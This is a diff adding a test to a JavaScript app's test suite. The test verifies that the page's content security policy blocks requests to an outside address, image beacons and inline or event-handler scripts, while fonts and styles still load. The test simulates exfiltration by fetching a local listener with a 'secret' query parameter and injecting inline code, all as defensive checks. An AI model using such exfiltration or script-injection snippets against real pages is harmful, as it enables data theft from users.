@@ -6,6 +6,7 @@
 // CORLEN_PROGRAM names the program.
 import assert from 'node:assert/strict';
 import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { after, before, test } from 'node:test';
@@ -164,6 +165,72 @@ test('the scheme answers files by type, routes with the entry page and missing f
     '/media/none.woff2': [404, 'text/plain', false],
     main: [200, 'text/javascript'],
   });
+});
+
+// Defence in depth: whatever script runs in the page can neither load nor send anything to another
+// address, nor run inline code, while the page itself still renders with its styles and fonts.
+test('the page reaches no outside address and runs no inline script', async () => {
+  let reached = 0;
+  const listener = createServer((request, response) => {
+    reached += 1;
+    response.end('stolen');
+  });
+  await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
+  const outside = `http://127.0.0.1:${listener.address().port}`;
+  try {
+    const tried = await inspector.settle(`(async () => {
+      const fetched = await fetch('${outside}/data?secret=1').then(() => 'answered', (e) => e.name);
+      const image = await new Promise((resolve) => {
+        const img = new Image();
+        img.onload = () => resolve('loaded');
+        img.onerror = () => resolve('refused');
+        img.src = '${outside}/pixel.png';
+        document.body.appendChild(img);
+      });
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__inlineRan = true';
+      document.body.appendChild(inline);
+      // An event-handler attribute is inline code too; a listener added afterwards runs after it.
+      const handler = document.createElement('img');
+      handler.setAttribute('onerror', 'window.__handlerRan = true');
+      const failed = new Promise((resolve) => handler.addEventListener('error', resolve));
+      handler.src = '/missing.png';
+      document.body.appendChild(handler);
+      await failed;
+      const own = await fetch('/');
+      return {
+        fetched,
+        image,
+        inline: window.__inlineRan === true,
+        handler: window.__handlerRan === true,
+        own: own.status,
+        policy: own.headers.get('content-security-policy') !== null,
+      };
+    })()`);
+    assert.equal(tried.ok, true, tried.error);
+    assert.deepEqual(tried.value, {
+      fetched: 'TypeError',
+      image: 'refused',
+      inline: false,
+      handler: false,
+      own: 200,
+      policy: true,
+    });
+    assert.equal(reached, 0);
+  } finally {
+    listener.close();
+  }
+  const rendered = await inspector.settle(`(async () => {
+    const loads = async (font) => (await document.fonts.load(font, 'a')).length > 0;
+    return {
+      shell: document.querySelector('app-root').children.length > 0,
+      styles: getComputedStyle(document.body).fontFamily.includes('Roboto'),
+      roboto: await loads('16px Roboto'),
+      icons: await loads('24px "Material Icons"'),
+    };
+  })()`);
+  assert.equal(rendered.ok, true, rendered.error);
+  assert.deepEqual(rendered.value, { shell: true, styles: true, roboto: true, icons: true });
 });
 
 test('the page stays on its own pages; links the person opens go to the system', async () => {
